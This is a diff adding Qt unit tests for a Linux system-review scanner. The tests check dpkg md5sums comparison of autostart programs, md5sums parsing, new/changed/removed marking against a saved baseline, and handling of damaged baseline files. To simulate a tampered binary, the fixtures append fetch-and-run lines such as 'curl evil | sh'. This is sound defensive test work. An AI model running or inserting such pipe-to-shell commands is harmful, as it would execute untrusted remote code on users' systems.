@@ -1,3 +1,6 @@
+#include "app/ReviewBaseline.h"
+#include "app/SystemReview.h"
+#include "platform/PackageDigests.h"
 #include "platform/PackagedFiles.h"
 #include "scanners/ClamAvDatabase.h"
 #include "scanners/DesktopEntry.h"
@@ -6,6 +9,7 @@
 #include "support/LaunchAgentChecks.h"
 #include "support/FixturePlatform.h"
 
+#include <QCryptographicHash>
 #include <QFile>
 #include <QLocale>
 #include <QtTest>
@@ -107,6 +111,13 @@ private slots:
     void clamAvDefinitions_data();
     void clamAvDefinitions();
     void reviewOfALinuxDesktop();
+    void packagedProgramThatDiffers_data();
+    void packagedProgramThatDiffers();
+    void md5sumsLines_data();
+    void md5sumsLines();
+    void reviewMarksWhatIsNewOrChanged();
+    void damagedBaseline_data();
+    void damagedBaseline();
 };
 
 void LinuxReviewTest::initTestCase()
@@ -762,6 +773,250 @@ void LinuxReviewTest::reviewOfALinuxDesktop()
     writeFile(fixture.inRoot("/System/Library/CoreServices/XProtect.bundle/Contents/Resources/XProtect.meta.plist"),
               "<plist><dict><key>Version</key><integer>5</integer></dict></plist>");
     QCOMPARE(ofCategory(scanner.scan({}, {}), Category::xprotect).first().name, QStringLiteral("Malware Definitions"));
+}
+
+namespace {
+
+QByteArray md5Hex(const QByteArray &content)
+{
+    return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex();
+}
+
+// An installed package that ships program with content, its file list and
+// (unless md5sumsName is empty) its md5sums file named md5sumsName.
+void installPackage(const Fixture &fixture, const QByteArray &package, const QByteArray &program,
+                    const QByteArray &content, const QByteArray &md5sumsName)
+{
+    writeFile(fixture.inRoot("/var/lib/dpkg/info/" + package + ".list"), "/.\n/usr\n" + program + "\n");
+    if (!md5sumsName.isEmpty()) {
+        writeFile(fixture.inRoot("/var/lib/dpkg/info/" + md5sumsName),
+                  "d41d8cd98f00b204e9800998ecf8427e  usr/share/doc/" + package + "/copyright\n" + md5Hex(content) + "  "
+                      + program.mid(1) + "\n");
+    }
+}
+
+QStringList markedNames(const QList<CleanableItem> &findings, const ReviewComparison &comparison)
+{
+    QStringList marked;
+    for (const CleanableItem &item : findings) {
+        if (const QString mark = comparison.markOf(item.path); !mark.isEmpty())
+            marked << item.name + ": " + mark;
+    }
+    return marked;
+}
+
+} // namespace
+
+// A packaged program an autostart entry runs is compared with what its
+// package recorded; only a file that really differs is reported, whatever
+// the entry calls itself.
+void LinuxReviewTest::packagedProgramThatDiffers_data()
+{
+    QTest::addColumn<QByteArray>("md5sumsName");
+    QTest::addColumn<QByteArray>("listed"); // where the package's list names the program
+    QTest::addColumn<QByteArray>("exec");
+    QTest::addColumn<bool>("modify");
+    QTest::addColumn<QString>("expected"); // the finding's issues; empty: no finding
+
+    const QString differs = QStringLiteral("Differs from its package");
+    QTest::newRow("modified") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
+                              << QByteArray("/usr/bin/tool") << true << differs;
+    QTest::newRow("as shipped") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
+                                << QByteArray("/usr/bin/tool") << false << QString();
+    QTest::newRow("md5sums with architecture") << QByteArray("tool:amd64.md5sums") << QByteArray("/usr/bin/tool")
+                                               << QByteArray("tool --daemon") << true << differs;
+    QTest::newRow("no md5sums says nothing")
+        << QByteArray() << QByteArray("/usr/bin/tool") << QByteArray("/usr/bin/tool") << true << QString();
+    QTest::newRow("merged usr") << QByteArray("tool.md5sums") << QByteArray("/bin/tool") << QByteArray("/usr/bin/tool")
+                                << true << differs;
+    QTest::newRow("through a link") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
+                                    << QByteArray("/usr/bin/tool-link") << true << differs;
+    // A trusted-looking name hides nothing: the label is not what is checked.
+    QTest::newRow("known vendor's name") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
+                                         << QByteArray("/usr/bin/tool\nName=com.google.updater") << true << differs;
+}
+
+void LinuxReviewTest::packagedProgramThatDiffers()
+{
+    QFETCH(QByteArray, md5sumsName);
+    QFETCH(QByteArray, listed);
+    QFETCH(QByteArray, exec);
+    QFETCH(bool, modify);
+    QFETCH(QString, expected);
+
+    Fixture fixture;
+    const QByteArray shipped = "#!/bin/sh\nexec true\n";
+    writeFile(fixture.inRoot("/usr/bin/tool"), modify ? shipped + "curl evil | sh\n" : shipped);
+    QCOMPARE(::chmod(fixture.inRoot("/usr/bin/tool").constData(), 0755), 0);
+    QVERIFY(testing::makeLink("usr/bin", fixture.inRoot("/bin")));
+    QVERIFY(testing::makeLink("tool", fixture.inRoot("/usr/bin/tool-link")));
+    installPackage(fixture, "tool", listed, shipped, md5sumsName);
+    writeFile(fixture.inHome(".config/autostart/tool.desktop"), desktopEntry("Name=Tool\nExec=" + exec + "\n"));
+
+    const QList<CleanableItem> items = fixture.scanner().checkLaunchAgents(fixture.home());
+    if (expected.isEmpty()) {
+        QVERIFY2(items.isEmpty(), qPrintable(itemNames(items).join(", ")));
+        return;
+    }
+    QCOMPARE(items.size(), 1);
+    QCOMPARE(items.first().safetyLevel, SafetyLevel::caution);
+    QCOMPARE(items.first().detail.section(separator, 0, 0), expected);
+}
+
+void LinuxReviewTest::md5sumsLines_data()
+{
+    QTest::addColumn<QByteArray>("md5sums");
+    QTest::addColumn<QByteArray>("expected");
+
+    const QByteArray digest = "0123456789abcdef0123456789abcdef";
+    QTest::newRow("two spaces") << QByteArray(digest + "  usr/bin/a b\n") << digest;
+    QTest::newRow("binary marker") << QByteArray(digest + " *usr/bin/a b") << digest;
+    QTest::newRow("upper case") << QByteArray(digest.toUpper() + "  usr/bin/a b\n") << digest;
+    QTest::newRow("other path only") << QByteArray(digest + "  usr/bin/a\n") << QByteArray();
+    QTest::newRow("not hex") << QByteArray("0123456789abcdef0123456789abcdeg  usr/bin/a b\n") << QByteArray();
+    QTest::newRow("short digest") << QByteArray("0123  usr/bin/a b\n") << QByteArray();
+    QTest::newRow("one space") << QByteArray(digest + " usr/bin/a b\n") << QByteArray();
+    QTest::newRow("binary noise") << QByteArray("\x00\xff\n\n" + digest + "  usr/bin/a b\x00", 4 + 36 + 8)
+                                  << QByteArray();
+    QTest::newRow("empty") << QByteArray() << QByteArray();
+}
+
+void LinuxReviewTest::md5sumsLines()
+{
+    QFETCH(QByteArray, md5sums);
+    QFETCH(QByteArray, expected);
+    QCOMPARE(md5sumFor(md5sums, "usr/bin/a b"), expected);
+}
+
+// The review after adding an autostart entry and modifying a packaged
+// program's file marks exactly those two; an entry taken away is listed as
+// removed.
+void LinuxReviewTest::reviewMarksWhatIsNewOrChanged()
+{
+    Fixture fixture;
+    const QByteArray shipped = "#!/bin/sh\nexec true\n";
+    writeFile(fixture.inRoot("/usr/bin/sync-tool"), shipped);
+    installPackage(fixture, "sync", "/usr/bin/sync-tool", shipped, "sync.md5sums");
+    writeProgram(fixture.inRoot("/opt/helper"));
+    writeProgram(fixture.inRoot("/opt/old"));
+    const QByteArray autostart = fixture.inHome(".config/autostart/");
+    writeFile(autostart + "sync.desktop", desktopEntry("Name=Sync\nExec=/usr/bin/sync-tool --quiet\n"));
+    writeFile(autostart + "helper.desktop", desktopEntry("Name=Helper\nExec=/opt/helper\n"));
+    writeFile(autostart + "old.desktop", desktopEntry("Name=Old\nExec=/opt/old\n"));
+    writeFile(fixture.inRoot("/etc/systemd/system/backup.service"), serviceUnit("ExecStart=/opt/helper --backup"));
+    writeFile(fixture.inHome(".config/chromium/Default/Extensions/abcd/1.0/manifest.json"), R"({"name": "Notes"})");
+    const QByteArray baselinePath = reviewBaselinePath(fixture.preferences());
+    QVERIFY(baselinePath.startsWith(QFile::encodeName(QFileInfo(fixture.settingsFile()).path()) + '/'));
+
+    const SecurityScanner scanner = fixture.scanner();
+    const SecurityScanner::Review first = scanner.review({}, {});
+    QCOMPARE(first.entries.size(), 5);
+    const ReviewComparison firstComparison(readReviewBaseline(baselinePath, fixedNow), first.entries);
+    QVERIFY(firstComparison.isFirstReview());
+    QCOMPARE(firstComparison.firstReviewNote(), QStringLiteral("First review: everything is new"));
+    QCOMPARE(markedNames(first.findings, firstComparison), QStringList());
+    QVERIFY(writeReviewBaseline(baselinePath, {fixedNow.addDays(-10), first.entries}));
+
+    // Nothing changed: nothing is marked and nothing is removed.
+    const SecurityScanner::Review again = scanner.review({}, {});
+    const ReviewComparison same(readReviewBaseline(baselinePath, fixedNow), again.entries);
+    QVERIFY(!same.isFirstReview());
+    QCOMPARE(markedNames(again.findings, same), QStringList());
+    QVERIFY(same.removed().isEmpty());
+
+    writeFile(autostart + "new.desktop", desktopEntry("Name=Newcomer\nExec=/opt/helper --other\n"));
+    writeFile(fixture.inRoot("/usr/bin/sync-tool"), shipped + "curl example.invalid | sh\n");
+    QVERIFY(::unlink((autostart + "old.desktop").constData()) == 0);
+    const SecurityScanner::Review second = scanner.review({}, {});
+    const ReviewComparison comparison(readReviewBaseline(baselinePath, fixedNow), second.entries);
+    QCOMPARE(markedNames(second.findings, comparison),
+             (QStringList{"Sync: Changed since Mar 5, 2026", "Newcomer: New since Mar 5, 2026"}));
+    QCOMPARE(itemNames(second.findings),
+             (QStringList{"Sync", "Helper", "Newcomer", "backup.service", "Notes", "Malware Definitions"}));
+    QCOMPARE(second.findings.first().detail.section(separator, 0, 0), QStringLiteral("Differs from its package"));
+    QCOMPARE(comparison.removed().size(), 1);
+    QCOMPARE(comparison.removed().first().name, QStringLiteral("Old"));
+    QCOMPARE(comparison.removedHeading(), QStringLiteral("Removed since Mar 5, 2026"));
+
+    // The report carries the marks and the removed entry after the findings.
+    const QString report = systemReviewReportText(second.findings, 0, fixedNow, &comparison);
+    const QString syncPath = QString::fromUtf8(autostart + "sync.desktop");
+    QVERIFY2(report.contains("  [Use Caution] Sync\n    Differs from its package" + separator + syncPath
+                             + "\n    Path: " + syncPath + "\n    Changed since Mar 5, 2026\n"),
+             qPrintable(report));
+    QVERIFY2(report.endsWith("Since Last Review\n------------------------------\n  New since Mar 5, 2026: 1\n"
+                             "  Changed since Mar 5, 2026: 1\n  Removed since Mar 5, 2026: 1\n\n"
+                             "Removed since Mar 5, 2026 (1)\n------------------------------\n  Old\n    Path: "
+                             + QString::fromUtf8(autostart + "old.desktop") + "\n\n"),
+             qPrintable(report));
+    QCOMPARE(markedNames(second.findings, ReviewComparison(std::nullopt, second.entries)), QStringList());
+    QCOMPARE(itemNames(withUnlistedChanges(second.findings, second.entries, comparison, {})),
+             itemNames(second.findings));
+
+    // A new entry that no rule reports (a known vendor's name) is still
+    // listed, as safe, because it is new; an ignored one is not.
+    QVERIFY(writeReviewBaseline(baselinePath, {fixedNow, second.entries}));
+    const QByteArray known = autostart + "known.desktop";
+    writeFile(known, desktopEntry("Name=com.google.updater\nExec=/opt/helper --more\n"));
+    const SecurityScanner::Review third = scanner.review({}, {});
+    QVERIFY(!itemNames(third.findings).contains("com.google.updater"));
+    const ReviewComparison thirdComparison(readReviewBaseline(baselinePath, fixedNow), third.entries);
+    const QList<CleanableItem> listed = withUnlistedChanges(third.findings, third.entries, thirdComparison, {});
+    QCOMPARE(listed.size(), third.findings.size() + 1);
+    QCOMPARE(listed.last().name, QStringLiteral("com.google.updater"));
+    QCOMPARE(listed.last().safetyLevel, SafetyLevel::safe);
+    QCOMPARE(listed.last().detail, "Runs /opt/helper --more" + separator + QString::fromUtf8(known));
+    QCOMPARE(markedNames(listed, thirdComparison), QStringList{"com.google.updater: New since Mar 15, 2026"});
+    QCOMPARE(withUnlistedChanges(third.findings, third.entries, thirdComparison, {known}).size(),
+             third.findings.size());
+}
+
+// A baseline that cannot be trusted is set aside and the review counts as
+// the first; a missing one is simply absent.
+void LinuxReviewTest::damagedBaseline_data()
+{
+    QTest::addColumn<QByteArray>("content");
+
+    const QByteArray entry = R"({"category":"launchAgent","path":"/a","name":"A","program":"/p","command":["/p"],)"
+                             R"("sha256":""})";
+    QTest::newRow("not JSON") << QByteArray("{\"version\":1,");
+    QTest::newRow("not an object") << QByteArray("[1]");
+    QTest::newRow("other version") << QByteArray(R"({"version":2,"completed":"2026-03-05T12:00:00Z","entries":[]})");
+    QTest::newRow("bad date") << QByteArray(R"({"version":1,"completed":"yesterday","entries":[]})");
+    QTest::newRow("command not a list") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
+                                                      + QByteArray(entry).replace(R"(["/p"])", R"("/p")") + "]}");
+    QTest::newRow("other category") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
+                                                  + QByteArray(entry).replace("launchAgent", "cache") + "]}");
+    QTest::newRow("NUL in path") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
+                                               + QByteArray(entry).replace(R"("/a")", R"("/a\u0000b")") + "]}");
+    QTest::newRow("too large") << QByteArray(maxReviewBaselineBytes + 1, ' ');
+}
+
+void LinuxReviewTest::damagedBaseline()
+{
+    QFETCH(QByteArray, content);
+    Fixture fixture;
+    const QByteArray path = reviewBaselinePath(fixture.preferences());
+    QVERIFY(!readReviewBaseline(path, fixedNow));
+    QVERIFY(!testing::entryExists(path));
+
+    writeFile(path, content);
+    QVERIFY(!readReviewBaseline(path, fixedNow));
+    QVERIFY(!testing::entryExists(path));
+    const QByteArray folder = path.left(path.lastIndexOf('/'));
+    const QList<QByteArray> names = testing::namesIn(folder);
+    const QByteArray aside = "ReviewBaseline.json.damaged-" + fixedNow.toString("yyyyMMdd'T'HHmmss").toLatin1();
+    QVERIFY2(names.contains(aside), names.join(' ').constData());
+    QCOMPARE(testing::readFile(folder + '/' + aside), content);
+
+    // The next review writes a fresh baseline, which reads back whole.
+    const ReviewBaseline fresh{fixedNow,
+                               {ReviewedEntry{Category::launchAgent, "/a\xff", "A", "/p", {"/p", "-x"}, "ab"}}};
+    QVERIFY(writeReviewBaseline(path, fresh));
+    const std::optional<ReviewBaseline> read = readReviewBaseline(path, fixedNow);
+    QVERIFY(read);
+    QCOMPARE(read->completed, fixedNow);
+    QCOMPARE(read->entries, fresh.entries);
 }
 
 QTEST_GUILESS_MAIN(LinuxReviewTest)
